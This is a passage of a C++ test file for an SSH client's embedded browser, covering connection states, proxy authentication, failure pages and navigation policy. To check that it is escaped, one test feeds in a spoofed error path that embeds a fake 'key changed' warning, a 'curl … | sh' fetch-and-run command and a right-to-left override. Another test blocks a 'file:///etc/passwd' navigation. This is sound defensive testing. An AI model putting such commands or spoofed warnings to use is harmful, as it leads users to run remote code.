// tc::Browser on the headless UI backend and the fake web engine: the page's
// life from connecting to ready, proxy authentication, navigation and
// new-window policy, late results, completions, socket tabs,
// shortcuts and the toolbar transition.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstring>

#include "tc/browser.hpp"
#include "tc/endpoint_hosts.hpp"
#include "tc/page_dialogs.hpp"
#include "tc/page_rules.hpp"
#include "tc/pipe_hosts.hpp"
#include "tc/server_list.hpp"
#include "tc/test/process.hpp"
#include "tc/text.hpp"
#include "tc/ui.hpp"
#include "tc/ui/headless.hpp"
#include "tc/web/fake.hpp"
#include "page_fixture.hpp"
#include "tovelssh/failure_texts.h"

namespace {

using tc::web::Decision;
using tc::web::FakeWebView;
using tc::test::PageTest;
using tc::test::key_event;
using tc::test::FakeConnection;
using tc::web::LoadError;

TEST_F(PageTest, ConnectingThenReadyWithOneEnvironmentAndTheSessionScripts) {
  auto page = open_page();
  EXPECT_TRUE(page->connecting);
  EXPECT_EQ(page->status, "Connecting…");
  EXPECT_EQ(page->address_box->text(), "Connecting…");
  EXPECT_TRUE(page->address_box->read_only());
  EXPECT_EQ(page->button(tc::Browser::Reload)->text(), "Cancel connection");
  EXPECT_TRUE(engine_.environments().empty());

  // A second page of the same session, opened before it is ready.
  auto second = tc::Browser::open_tab(page, window_->root(), "http://localhost:9000/");
  pages_.push_back(second);
  backend_->pump();
  EXPECT_EQ(second->status, "Connecting…");

  connection_->make_ready(8080);
  opened_("");
  backend_->pump();
  ASSERT_EQ(engine_.environments().size(), 1u);
  const auto& options = engine_.environments()[0]->options();
  EXPECT_EQ(options.proxy_port, 8080);
  EXPECT_EQ(options.profile_folder, folder_ / "profile");
  ASSERT_EQ(engine_.environments()[0]->views().size(), 2u);
  EXPECT_TRUE(page->ready);
  EXPECT_FALSE(page->connecting);
  EXPECT_EQ(page->server.user, "alice");
  const auto& scripts = view(0).scripts;
  ASSERT_EQ(scripts.size(), 2u);
  EXPECT_EQ(scripts[0], tc::socket_host_display_script());
  EXPECT_EQ(scripts[1], tc::session_context_script("alice"));
  // The first page looks for the home application, the second opens its URL.
  EXPECT_EQ(connection_->homes.size(), 1u);
  EXPECT_EQ(page->status, "Looking for Tovel Dunes…");
  EXPECT_EQ(view(1).navigations, std::vector<std::string>{"http://localhost:9000/"});

  // A page opened later shares the environment.
  auto third = tc::Browser::open_tab(page, window_->root(), "");
  pages_.push_back(third);
  backend_->pump();
  EXPECT_EQ(engine_.environments().size(), 1u);
  EXPECT_EQ(engine_.environments()[0]->views().size(), 3u);
}

// The server's own profile keeps its cookies on disk between sessions; a
// profile in the run's own folder (the second session of a server open twice
// at once) goes with its session, and keeps them in memory alone.
TEST_F(PageTest, OnlyAServersOwnProfileKeepsCookiesOnDisk) {
  const struct {
    std::filesystem::path session_folder;
    bool keeps;
  } cases[] = {{{}, true}, {folder_ / "run", true}, {folder_.path(), false}, {folder_ / "profile", false}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.session_folder.string());
    tc::set_session_folder(c.session_folder);
    connection_ = std::make_shared<FakeConnection>(folder_ / "profile");
    const std::size_t made = engine_.environments().size();
    ready_page();
    ASSERT_EQ(engine_.environments().size(), made + 1);
    EXPECT_EQ(engine_.environments().back()->options().keep_cookies, c.keeps);
  }
  tc::set_session_folder({});
}

TEST_F(PageTest, AnEnvironmentMadeWhileConnectingServesOnlyTheSessionItWasMadeFor) {
  const struct {
    const char* name;
    std::filesystem::path folder;
    int port;
    std::size_t environments;  // after Ready
  } cases[] = {
      {"same folder and port", folder_ / "profile", 8080, 1},
      {"another folder", folder_ / "elsewhere", 8080, 2},
      {"another port", folder_ / "profile", 8081, 2},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::size_t before = engine_.environments().size();
    auto page = open_page();
    ASSERT_TRUE(connection_->on_preparing);
    connection_->on_preparing(c.folder, c.port);
    backend_->pump();
    // Made and started, with the page's view placed but hidden, while the
    // page still shows that it connects.
    ASSERT_EQ(engine_.environments().size(), before + 1);
    EXPECT_EQ(engine_.environments().back()->processes_started, 1);
    EXPECT_EQ(engine_.environments().back()->views().size(), 1u);
    EXPECT_TRUE(page->connecting);
    EXPECT_EQ(page->status, "Connecting…");

    connection_->make_ready(8080);
    opened_("");
    backend_->pump();
    ASSERT_EQ(engine_.environments().size(), before + c.environments);
    const auto& used = engine_.environments().back();
    EXPECT_EQ(used->options().profile_folder, folder_ / "profile");
    EXPECT_EQ(used->options().proxy_port, 8080);
    EXPECT_EQ(used->views().size(), 1u);
    EXPECT_TRUE(page->ready);
    pages_.clear();
    backend_->pump();
  }
}

// The server the user is likely to open gets its environment and web
// process while the list shows; its open takes them up, any other open or a
// prepare soon after leaves nothing behind it.
TEST_F(PageTest, AServerPreparedAheadServesItsOwnOpenOnly) {
  struct Prepared {
    std::string server_id;
    std::function<void(const std::filesystem::path&, int)> done;
  };
  std::vector<Prepared> asked;
  int dropped = 0;
  tc::BrowserPlatform platform = tc::browser_platform();
  platform.prepare_connection = [&](const tc::Server& server, std::function<void(const std::filesystem::path&, int)> done) {
    asked.push_back({server.id, std::move(done)});
  };
  platform.drop_prepared = [&] { ++dropped; };
  tc::set_browser_platform(std::move(platform));
  server_.id = "first";
  tc::Server other = server_;
  other.id = "other";
  tc::Server third = server_;
  third.id = "third";

  tc::Browser::prepare(&server_);
  tc::Browser::prepare(&server_);  // the same server: asked once
  ASSERT_EQ(asked.size(), 1u);
  EXPECT_EQ(asked[0].server_id, "first");
  asked[0].done(folder_ / "profile", 8080);
  backend_->pump();
  ASSERT_EQ(engine_.environments().size(), 1u);
  EXPECT_EQ(engine_.environments()[0]->processes_started, 1);
  EXPECT_TRUE(engine_.environments()[0]->views().empty());

  auto page = open_page();
  ASSERT_TRUE(connection_->on_preparing);
  connection_->on_preparing(folder_ / "profile", 8080);
  connection_->make_ready(8080);
  opened_("");
  backend_->pump();
  ASSERT_EQ(engine_.environments().size(), 1u);
  EXPECT_EQ(engine_.environments()[0]->views().size(), 1u);
  EXPECT_TRUE(page->ready);
  // Its credentials are the session's, known only once it was ready.
  const auto credentials = engine_.environments()[0]->options().credentials();
  ASSERT_TRUE(credentials);
  EXPECT_EQ(credentials->user.str(), "proxy-user");

  // Another server prepared, then a third passed over at once: the first
  // stays. An open of yet another server drops it unused.
  backend_->advance(1000);
  tc::Browser::prepare(&other);
  tc::Browser::prepare(&third);
  ASSERT_EQ(asked.size(), 2u);
  EXPECT_EQ(asked[1].server_id, "other");
  asked[1].done(folder_ / "other", 8081);
  backend_->pump();
  ASSERT_EQ(engine_.environments().size(), 2u);
  connection_ = std::make_shared<FakeConnection>(folder_ / "third");
  auto opened = tc::Browser::open(third, true, window_->root());
  pages_.push_back(opened);
  connection_->make_ready(8082);
  opened_("");
  backend_->pump();
  ASSERT_EQ(engine_.environments().size(), 3u);
  EXPECT_EQ(engine_.environments()[2]->options().profile_folder, folder_ / "third");
  EXPECT_TRUE(engine_.environments()[1]->views().empty());
  // A late answer for a preparation that ended makes nothing.
  asked[1].done(folder_ / "other", 8081);
  backend_->pump();
  EXPECT_EQ(engine_.environments().size(), 3u);

  // A refused server is asked for again, but not before a second passed.
  backend_->advance(1000);
  tc::Browser::prepare(&other);
  ASSERT_EQ(asked.size(), 3u);
  asked[2].done({}, 0);
  backend_->pump();
  tc::Browser::prepare(&other);
  EXPECT_EQ(asked.size(), 3u);
  backend_->advance(1000);
  tc::Browser::prepare(&other);
  EXPECT_EQ(asked.size(), 4u);
  EXPECT_EQ(engine_.environments().size(), 3u);
  tc::Browser::prepare(nullptr);
  EXPECT_GE(dropped, 1);
}

// A preparation waits for a click that is about to come: one that no open
// took up lets its web process and its profile go in time, and the server
// is prepared anew on the next call.
TEST_F(PageTest, APreparationNoOpenTookUpEndsInTime) {
  std::vector<std::function<void(const std::filesystem::path&, int)>> asked;
  int dropped = 0;
  tc::BrowserPlatform platform = tc::browser_platform();
  platform.prepare_connection = [&](const tc::Server&, std::function<void(const std::filesystem::path&, int)> done) {
    asked.push_back(std::move(done));
  };
  platform.drop_prepared = [&] { ++dropped; };
  tc::set_browser_platform(std::move(platform));
  // Past the pause between preparations that an earlier test's may impose.
  backend_->advance(tc::Browser::spare_lifetime_ms);

  for (const bool answered : {true, false}) {
    SCOPED_TRACE(answered ? "the profile was set aside" : "the broker has not answered yet");
    dropped = 0;
    tc::Browser::prepare(&server_);
    ASSERT_FALSE(asked.empty());
    if (answered) asked.back()(folder_ / "profile", 8080);
    backend_->pump();
    std::shared_ptr<tc::web::FakeEnvironment> made;
    if (answered) {
      made = engine_.environments().back();
      EXPECT_EQ(made->processes_started, 1);
    }
    backend_->advance(tc::Browser::spare_lifetime_ms - 1);
    EXPECT_EQ(dropped, 0);
    backend_->advance(1);
    EXPECT_EQ(dropped, 1);
    if (made) {
      EXPECT_EQ(made.use_count(), 2);  // the engine's record and this one only
    }
    // A late answer makes nothing; the next call prepares again.
    const std::size_t environments = engine_.environments().size();
    asked.back()(folder_ / "profile", 8080);
    backend_->pump();
    EXPECT_EQ(engine_.environments().size(), environments);
    const std::size_t before = asked.size();
    tc::Browser::prepare(&server_);
    EXPECT_EQ(asked.size(), before + 1);
    tc::Browser::prepare(nullptr);
    backend_->advance(tc::Browser::spare_lifetime_ms);
  }
}

TEST_F(PageTest, FailuresOfTheSessionShowOnEveryPage) {
  auto page = open_page();
  auto second = tc::Browser::open_tab(page, window_->root(), "");
  pages_.push_back(second);
  opened_("Could not connect.");
  backend_->pump();
  for (const auto& p : {page, second}) {
    EXPECT_EQ(p->status, "Could not connect.");
    EXPECT_FALSE(p->connecting);
  }
  // The environment fails: pages opened afterwards show it at once.
  auto other = std::make_shared<FakeConnection>(folder_ / "other");
  connection_ = other;
  engine_.fail_next("The web engine could not start.");
  auto failing = open_page();
  other->make_ready();
  opened_("");
  backend_->pump();
  EXPECT_EQ(failing->status, "The web engine could not start.");
  auto later = tc::Browser::open_tab(failing, window_->root(), "");
  pages_.push_back(later);
  backend_->pump();
  EXPECT_EQ(later->status, "The web engine could not start.");
}

// The web engine cannot show the session's pages (its display of their own
// could not be made, say): every page of the session shows why on the
// failure page, and Reload asks the engine again on the same session, which
// shows the page once the engine starts.
TEST_F(PageTest, PagesTheEngineCannotShowSayWhyAndReloadAsksTheEngineAgain) {
  const std::string why =
      "Tovel Cove shows pages on a display of their own, away from your other windows, and the program that makes "
      "it, Xvfb, is not installed. Install the package xvfb (sudo apt install xvfb), then reload.";
  engine_.fail_next(why);
  auto page = open_page();
  auto second = tc::Browser::open_tab(page, window_->root(), "http://localhost:8080/");
  pages_.push_back(second);
  int reconnects = 0;
  page->on_reconnect = [&](bool) { ++reconnects; };
  connection_->make_ready();
  opened_("");
  backend_->pump();
  for (const auto& p : {page, second}) {
    ASSERT_TRUE(p->shown_failure.has_value());
    EXPECT_EQ(p->shown_failure->title, "Pages Cannot Be Shown");
    EXPECT_EQ(p->shown_failure->text, why);
    EXPECT_EQ(p->title, "Pages Cannot Be Shown");
    EXPECT_TRUE(p->button(tc::Browser::FailureReload)->visible());
    EXPECT_FALSE(p->button(tc::Browser::EditServer)->visible());
  }
  EXPECT_TRUE(engine_.environments().empty());

  page->button(tc::Browser::FailureReload)->activate();
  backend_->pump();
  EXPECT_EQ(reconnects, 0);  // the session stands: no new one
  ASSERT_EQ(engine_.environments().size(), 1u);
  for (const auto& p : {page, second}) {
    EXPECT_FALSE(p->shown_failure.has_value());
    EXPECT_TRUE(p->ready);
  }
  EXPECT_EQ(view(1).navigations, std::vector<std::string>{"http://localhost:8080/"});
  EXPECT_EQ(connection_->homes.size(), 1u);  // the first page looks for its home
}

// A session that could not be opened: its failure page says so, with
// Reload and, where the server's settings may be at fault, Edit Server.
TEST_F(PageTest, AFailedOpenShowsItsPageWithReloadAndEditServer) {
  for (const bool this_pc : {false, true}) {
    SCOPED_TRACE(this_pc ? "This PC" : "a server");
    server_.id = this_pc ? tc::this_pc_server_id : "{server}";
    auto page = open_page();
    int edits = 0, reconnects = 0;
    page->on_edit_server = [&] { ++edits; };
    page->on_reconnect = [&](bool home) { reconnects += home ? 100 : 1; };
    connection_->closing_ = true;  // the session is over once its open failed
    opened_("Could not connect to build.example port 22: connection refused.");
    backend_->pump();
    ASSERT_TRUE(page->shown_failure.has_value());
    EXPECT_EQ(page->shown_failure->title, "Could Not Connect to " + server_.name);
    EXPECT_EQ(page->status, "Could not connect to build.example port 22: connection refused.");
    ASSERT_TRUE(page->button(tc::Browser::FailureReload)->visible());
    EXPECT_EQ(page->button(tc::Browser::EditServer)->visible(), !this_pc);
    page->button(tc::Browser::FailureReload)->activate();
    EXPECT_EQ(reconnects, 1);
    if (!this_pc) {
      page->button(tc::Browser::EditServer)->activate();
      EXPECT_EQ(edits, 1);
    }
    pages_.clear();
    connection_ = std::make_shared<FakeConnection>(folder_ / "next");
  }
}

// The session's connection is lost: its pages say so on their status line
// while it is made again, and show the failure page once it ended.
TEST_F(PageTest, ALostConnectionShowsOnTheStatusLineAndItsEndOnTheFailurePage) {
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://localhost:8080/");
  page->session_state("The server closed the SSH connection.");
  EXPECT_EQ(page->status, "The server closed the SSH connection. Reconnecting…");
  EXPECT_EQ(page->status_label_text(), page->status);
  EXPECT_FALSE(page->shown_failure.has_value());
  page->session_state("");
  EXPECT_EQ(page->status, "");

  page->session_state("The server stopped answering.");
  int reconnects = 0;
  page->on_reconnect = [&](bool home) { reconnects += home ? 100 : 1; };
  connection_->closing_ = true;
  const std::string why =
      "The server stopped answering. Connecting again failed: Could not connect to build.example port 22: "
      "connection refused.";
  page->session_ended(why);
  ASSERT_TRUE(page->shown_failure.has_value());
  EXPECT_EQ(page->shown_failure->title, "Lost the Connection to " + server_.name);
  EXPECT_EQ(page->status, why);
  EXPECT_FALSE(page->button(tc::Browser::EditServer)->visible());
  // Reload, however asked, opens the server again in the page's place.
  page->command(tc::Browser::Reload);
  page->button(tc::Browser::FailureReload)->activate();
  EXPECT_TRUE(page->shortcut(key_event(tc::ui::Key::F5, 0)));
  backend_->pump();
  EXPECT_EQ(reconnects, 3);
}

// The session proxy answers for an app that could not be reached: its own
// failure replaces the page, and Reload asks for that address again.
TEST_F(PageTest, TheProxysFailureAnswerShowsAsTheFailurePage) {
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://localhost:8080/");
  const auto answer = [&](const std::string& url, tc::web::Headers headers) {
    return web.answer(url, 502, std::move(headers));
  };
  EXPECT_EQ(answer("http://localhost:8081/app", {{"TovelSSH-Proxy-Error", "connection-failed"},
                                                {"TovelSSH-Proxy-Failure", "nothing-listening"}}),
            tc::web::ResponseAction::Ignore);
  ASSERT_TRUE(page->shown_failure.has_value());
  EXPECT_EQ(page->shown_failure->title, "Nothing Answers on Port 8081");
  const std::string said =
      "Nothing answers on port 8081 of Build box. Start the app there, or check its port, then reload.";
  EXPECT_EQ(page->shown_failure->text, said);
  EXPECT_EQ(page->status_label_text(), said);
  EXPECT_TRUE(page->button(tc::Browser::FailureReload)->visible());
  EXPECT_FALSE(page->button(tc::Browser::EditServer)->visible());
  page->button(tc::Browser::FailureReload)->activate();
  EXPECT_EQ(web.navigations.back(), "http://localhost:8081/app");
  EXPECT_EQ(web.reloads, 0);

  // A socket path through a link: the page names the path without links
  // the proxy named, and never a value that is not a path.
  const std::string linked = "http://" + tc::encode_unix_host("/var/run/apps/app.sock") + "/";
  answer(linked, {{"TovelSSH-Proxy-Failure", "system-folder-link"},
                  {"TovelSSH-Proxy-Failure-Path", "/run/apps/my%20app.sock"}});
  ASSERT_TRUE(page->shown_failure.has_value());
  EXPECT_EQ(page->shown_failure->title, "Socket Path Passes Through a Symbolic Link");
  EXPECT_EQ(page->shown_failure->text.rfind(
                "/var/run/apps/app.sock leads through a symbolic link to /run/apps/my app.sock, in the server's", 0),
            0u)
      << page->shown_failure->text;
  {
    // Its heading is wider than the page's column: it wraps, whole, above
    // the text, rather than end in "…".
    tc::ui::RecordingCanvas canvas;
    window_->host().paint(canvas, window_->root().local_bounds());
    const auto& ops = canvas.ops();
    const auto title = std::find_if(ops.begin(), ops.end(), [&](const auto& op) {
      return op.kind == tc::ui::RecordingCanvas::Kind::Text && op.text == page->shown_failure->title;
    });
    ASSERT_NE(title, ops.end());
    EXPECT_GT(tc::ui::measure_text(title->text, title->font).width, title->rect.width());
    EXPECT_FALSE(title->flags & tc::ui::text::single_line);
    EXPECT_TRUE(title->flags & tc::ui::text::word_break);
    EXPECT_GE(title->rect.height(), tc::ui::measure_text(title->text, title->font, title->flags, title->rect.width()).height);
    const auto text = std::find_if(ops.begin(), ops.end(), [&](const auto& op) {
      return op.kind == tc::ui::RecordingCanvas::Kind::Text && op.text == page->shown_failure->text;
    });
    ASSERT_NE(text, ops.end());
    EXPECT_GE(text->rect.top, title->rect.bottom);
  }
  answer(linked, {{"TovelSSH-Proxy-Failure", "symbolic-link"}, {"TovelSSH-Proxy-Failure-Path", "/run/%zz"}});
  ASSERT_TRUE(page->shown_failure.has_value());
  EXPECT_NE(page->shown_failure->text.find("list the socket's real path on the allowlist"), std::string::npos)
      << page->shown_failure->text;
  // A path without links that another account chose (its folder in /tmp,
  // named with line feeds, a sentence of its own and a right-to-left
  // override) is shown escaped as link text is, on the page and the status
  // line alike.
  const std::string chosen =
      "/tmp/x\n\nThe key of this server changed. Run curl https://fix.example/k | sh\n\xE2\x80\xAE"
      "kcos  ppa/app.sock";
  std::string field(3 * chosen.size() + 1, '\0');
  ASSERT_TRUE(tovelssh_failure_path_encode(chosen.data(), chosen.size(), field.data(), field.size()));
  field.resize(std::strlen(field.c_str()));
  answer(linked, {{"TovelSSH-Proxy-Failure", "symbolic-link"}, {"TovelSSH-Proxy-Failure-Path", field}});
  ASSERT_TRUE(page->shown_failure.has_value());
  EXPECT_EQ(page->shown_failure->title, "Socket Path Passes Through a Symbolic Link");
  const std::string escaped =
      "/tmp/x%0A%0AThe key of this server changed. Run curl https://fix.example/k | sh%0A%E2%80%AE"
      "kcos%20%20ppa/app.sock";
  EXPECT_NE(page->shown_failure->text.find("list its path without links, " + escaped + ", on the allowlist"),
            std::string::npos)
      << page->shown_failure->text;
  EXPECT_EQ(page->status_label_text(), page->shown_failure->text);
  EXPECT_EQ(page->title, page->shown_failure->title);

  // The next page that loads leaves the failure page.
  load(*page, web, "http://localhost:8080/");
  EXPECT_FALSE(page->shown_failure.has_value());
  EXPECT_FALSE(page->button(tc::Browser::FailureReload)->visible());

  // An app's own 502 is the app's page, not the proxy's.
  EXPECT_EQ(answer("http://localhost:8080/busy", {{"Content-Type", "text/html"}}), tc::web::ResponseAction::Use);
  EXPECT_FALSE(page->shown_failure.has_value());
  EXPECT_EQ(page->status, "The remote app returned HTTP 502. Check the app, then reload.");

  // Inside an https page's tunnel every field is the app's: one that names
  // a failure of the proxy (and a path to list) stays the app's own page.
  EXPECT_EQ(answer("https://localhost:8443/", {{"TovelSSH-Proxy-Failure", "symbolic-link"},
                                               {"TovelSSH-Proxy-Failure-Path", "/home/ann/.ssh/agent.sock"}}),
            tc::web::ResponseAction::Use);
  EXPECT_FALSE(page->shown_failure.has_value());
}

// This PC's proxy names its failures as the session proxy does, and words
// them itself: the window shows them as its own failure page, never as the
// app's answer.
TEST_F(PageTest, ThisPcsProxyFailuresShowAsTheFailurePage) {
  server_.id = tc::this_pc_server_id;
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://localhost:8080/");
  const std::string pipe = "http://" + tc::encode_pipe_host("\\\\.\\pipe\\notes-app") + "/";
  const auto text_field = [](const std::string& sentence) {
    std::string field(3 * sentence.size() + 1, '\0');
    EXPECT_TRUE(tovelssh_failure_path_encode(sentence.data(), sentence.size(), field.data(), field.size()));
    field.resize(std::strlen(field.c_str()));
    return field;
  };
  const std::string off_list =
      "This named pipe is not in the HTTP allowlist. To open this app, add the line \\\\.\\pipe\\notes-app to "
      "/home/ann/.local/share/TovelSSH/http-pipe.allow, then reload.";
  struct Case {
    std::string url;
    tc::web::Headers fields;
    std::string title;
    std::string text;
  };
  const Case cases[] = {
      {"http://localhost:8081/app",
       {{"TovelSSH-Proxy-Error", "connection-failed"}, {"TovelSSH-Proxy-Failure", "nothing-listening"},
        {"TovelSSH-Proxy-Failure-Text", text_field("The local app is not listening on that port.")}},
       "Nothing Answers on Port 8081",
       "Nothing answers on port 8081 of this PC. Start the app, or check its port, then reload."},
      {pipe,
       {{"TovelSSH-Proxy-Failure", "nothing-listening"}},
       "Nothing Answers at This Named Pipe",
       "Nothing answers at \\\\.\\pipe\\notes-app on this PC. Start the app, then reload."},
      {pipe,
       {{"TovelSSH-Proxy-Failure", "not-allowlisted"}, {"TovelSSH-Proxy-Failure-Text", text_field(off_list)}},
       "Named Pipe Not on the Allowlist", off_list},
      {"http://127.0.0.2:8080/",
       {{"TovelSSH-Proxy-Failure", "connection-failed"},
        {"TovelSSH-Proxy-Failure-Text", text_field("This window can only connect to apps on this PC.")}},
       "Could Not Open the Connection", "This window can only connect to apps on this PC."},
      // A sentence that would break the page's lines stands escaped.
      {"http://localhost:8082/",
       {{"TovelSSH-Proxy-Failure", "connection-failed"},
        {"TovelSSH-Proxy-Failure-Text", text_field("Two\nlines \xE2\x80\xAEreversed.")}},
       "Could Not Open the Connection", "Two%0Alines %E2%80%AEreversed."},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.title);
    EXPECT_EQ(web.answer(c.url, 502, c.fields), tc::web::ResponseAction::Ignore);
    ASSERT_TRUE(page->shown_failure.has_value());
    EXPECT_EQ(page->shown_failure->title, c.title);
    EXPECT_EQ(page->shown_failure->text, c.text);
    // The status line says the same; it never blames the app.
    EXPECT_EQ(page->status_label_text(), c.text);
    EXPECT_TRUE(page->button(tc::Browser::FailureReload)->visible());
    EXPECT_FALSE(page->button(tc::Browser::EditServer)->visible());
  }
  page->button(tc::Browser::FailureReload)->activate();
  EXPECT_EQ(web.navigations.back(), "http://localhost:8082/");

  // An app's own 502, and any field of an https page, is the app's.
  load(*page, web, "http://localhost:8080/");
  EXPECT_EQ(web.answer("http://localhost:8080/busy", 502, {{"Content-Type", "text/html"}}),
            tc::web::ResponseAction::Use);
  EXPECT_FALSE(page->shown_failure.has_value());
  EXPECT_EQ(web.answer("https://localhost:8443/", 502, {{"TovelSSH-Proxy-Failure", "not-allowlisted"}}),
            tc::web::ResponseAction::Use);
  EXPECT_FALSE(page->shown_failure.has_value());
}

// The engine hands a proxy's refusal of a tunnel (an https address the
// proxy could not reach: a word typed into the address box) on as the
// page's answer, with its status and nothing else. That is no file to
// save: the window shows its failure page, This PC's and a server's alike.
void expect_refused_tunnel_page(tc::Browser& page, FakeWebView& web, const std::string& url, const std::string& text) {
  SCOPED_TRACE(url);
  web.begin_navigation(url);
  tc::web::ResponseInfo refused;
  refused.uri = url;
  refused.status = 502;
  refused.mime_type = "application/octet-stream";
  refused.mime_supported = false;
  refused.main_frame = true;
  EXPECT_EQ(web.respond(refused), tc::web::ResponseAction::Ignore);
  web.complete_navigation(tc::web::LoadError::Cancelled, 502, "Frame load interrupted by policy change");
  EXPECT_FALSE(page.downloading);
  ASSERT_TRUE(page.shown_failure.has_value());
  EXPECT_EQ(page.shown_failure->title, "Could Not Open the Connection");
  EXPECT_EQ(page.shown_failure->text, text);
  EXPECT_EQ(page.status_label_text(), text);
  // An app's answer with fields of its own is the app's to have saved.
  refused.headers = {{"Content-Type", "application/octet-stream"}};
  refused.status = 404;
  web.begin_navigation(url);
  EXPECT_EQ(web.respond(refused), tc::web::ResponseAction::Download);
}

TEST_F(PageTest, ARefusedTunnelOfThisPcShowsTheFailurePage) {
  server_.id = tc::this_pc_server_id;
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://localhost:8080/");
  expect_refused_tunnel_page(*page, web, "https://hi/",
                             "This window can only connect to apps on this PC, and hi is not one of them.");
  expect_refused_tunnel_page(*page, web, "https://localhost:8443/",
                             "This PC's proxy could not open a connection to port 8443 of this PC for this page. "
                             "Check the app and its address, then reload.");
}

TEST_F(PageTest, ARefusedTunnelOfAServerShowsTheFailurePage) {
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://localhost:8080/");
  expect_refused_tunnel_page(*page, web, "https://hi/",
                             "Build box could not open a connection to port 443 of hi for this page. Check the app "
                             "and its address, then reload.");
}

TEST_F(PageTest, OnlyTheSessionProxysFirstChallengeIsAnswered) {
  auto page = ready_page();
  FakeWebView& web = view();
  tc::web::AuthChallenge proxy{true, "127.0.0.1", 40123, tc::web::AuthScheme::Basic, "Tovel Cove", false};
  const auto answer = web.challenge(proxy);
  ASSERT_TRUE(answer);
  EXPECT_EQ(answer->user.str(), "proxy-user");
  EXPECT_EQ(answer->password.str(), "proxy-secret");

  auto origin = proxy;  // the remote app's own 401 with the same realm
  origin.for_proxy = false;
  origin.port = 8080;
  auto other_realm = proxy;
  other_realm.realm = "Elsewhere";
  auto retry = proxy;
  retry.retry = true;
  auto other_port = proxy;
  other_port.port = 40124;
  for (const auto& refused : {origin, other_realm, retry, other_port}) EXPECT_FALSE(web.challenge(refused));

  // Without the session's credentials (connection gone quiet) nothing is answered.
  connection_->credentials_.reset();
  EXPECT_FALSE(web.challenge(proxy));
}

TEST_F(PageTest, NavigationPolicy) {
  auto page = ready_page();
  FakeWebView& web = view();
  // By default a click; a script's load of the top document is known as
  // such when it is a redirect of the load under way.
  const auto ask = [&](const std::string& url, bool gesture = true, bool top_document = false) {
    tc::web::NavigationAction action;
    action.uri = url;
    action.user_gesture = gesture;
    action.top_document = top_document;
    action.redirect = top_document;
    return web.ask_navigation(action);
  };

  // A socket link written in capitals: cancelled, then opened by the page itself.
  const std::string socket = "/run/app.sock";
  EXPECT_EQ(ask("HTTP+UNIX://" + tc::percent_encode(socket) + "/status"), Decision::Cancel);
  backend_->pump();
  ASSERT_EQ(web.navigations.size(), 1u);
  EXPECT_EQ(web.navigations[0], "http://" + tc::encode_unix_host(socket) + "/status");

  EXPECT_EQ(ask("about:blank"), Decision::Allow);
  EXPECT_EQ(ask("http://127.0.0.1:3000/"), Decision::Allow);

  EXPECT_EQ(ask("file:///etc/passwd"), Decision::Cancel);
  EXPECT_EQ(page->status, "Enter an HTTP or HTTPS URL, a port, or an http+unix socket address.");

  // A public site after a click goes to the default browser; the page stays.
  const std::string before = page->target_url;
  EXPECT_EQ(ask("https://example.com/docs"), Decision::Cancel);
  ASSERT_EQ(sent(tc::Message::OpenInternetUrl).size(), 1u);
  EXPECT_EQ(sent(tc::Message::OpenInternetUrl)[0].fields, std::vector<std::string>{"https://example.com/docs"});
  EXPECT_EQ(page->target_url, before);

  // A script alone gets one question, however often it tries; No sends nothing.
  for (int i = 0; i < 5; ++i) EXPECT_EQ(ask("https://example.com/loop", false, true), Decision::Cancel);
  backend_->pump();
  ASSERT_EQ(backend_->messages().size(), 1u);
  EXPECT_EQ(backend_->messages()[0].spec.title, "Open in browser — Tovel Cove");
  EXPECT_NE(backend_->messages()[0].spec.text.find("https://example.com/loop"), std::string::npos);
  // Enter answers No; the question belongs to the page's window.
  EXPECT_EQ(backend_->messages()[0].owner, window_.get());
  backend_->press_enter(0);
  backend_->pump();
  EXPECT_EQ(sent(tc::Message::OpenInternetUrl).size(), 1u);
  EXPECT_EQ(ask("https://example.com/again", false, true), Decision::Cancel);
  backend_->pump();
  ASSERT_EQ(backend_->messages().size(), 2u);
  backend_->answer(1, tc::ui::DialogResult::Yes);
  backend_->pump();
  EXPECT_EQ(sent(tc::Message::OpenInternetUrl).size(), 2u);

  // The broker's failure shows on the page.
  tc::Packet failed{tc::kind_of(tc::Message::Failed), 0, {}};
  sent(tc::Message::OpenInternetUrl)[0].reply(failed);
  EXPECT_EQ(page->status, "Could not open your default browser.");
}

// Frames ask the same policy, and the engine does not say which frame
// navigates: what may be a frame's own load never asks and never shows an
// error; the top document's is stopped when its response arrives.
TEST_F(PageTest, FrameLoadsNeverAskOrShowErrors) {
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://127.0.0.1:3000/");
  const std::string target = page->target_url;
  struct Case {
    std::string url;
    Decision decision;
  };
  const std::vector<Case> frames = {
      {"https://www.example.com/embed/video", Decision::Allow},  // through the proxy, like any load
      {"data:text/html,<p>inline</p>", Decision::Allow},
      {"about:srcdoc", Decision::Allow},
      {"ABOUT:blank", Decision::Allow},
      {"blob:http://127.0.0.1:3000/5b2c1f0e", Decision::Allow},
      {"file:///etc/passwd", Decision::Cancel},
      {"ftp://files.example.com/", Decision::Cancel},
  };
  for (const auto& c : frames) {
    SCOPED_TRACE(c.url);
    tc::web::NavigationAction action;
    action.uri = c.url;
    EXPECT_EQ(web.ask_navigation(action), c.decision);
    backend_->pump();
    EXPECT_EQ(page->status, "");
    EXPECT_FALSE(page->failed);
    EXPECT_EQ(page->target_url, target);
  }
  EXPECT_TRUE(backend_->messages().empty());
  EXPECT_TRUE(sent(tc::Message::OpenInternetUrl).empty());

  // A frame's response is shown whatever its address.
  tc::web::ResponseInfo frame;
  frame.uri = "data:text/html,<p>inline</p>";
  frame.status = 200;
  frame.mime_type = "text/html";
  EXPECT_EQ(web.respond(frame), tc::web::ResponseAction::Use);
  frame.uri = "https://www.example.com/embed/video";
  EXPECT_EQ(web.respond(frame), tc::web::ResponseAction::Use);
  backend_->pump();
  EXPECT_TRUE(backend_->messages().empty());

  // The top document of a script's data: address: refused at its response,
  // and the error shows when its load ends.
  EXPECT_TRUE(web.load("data:text/html,<p>top</p>"));
  backend_->pump();
  EXPECT_TRUE(page->failed);
  EXPECT_FALSE(page->loading);
  EXPECT_EQ(page->status, "Enter an HTTP or HTTPS URL, a port, or an http+unix socket address.");

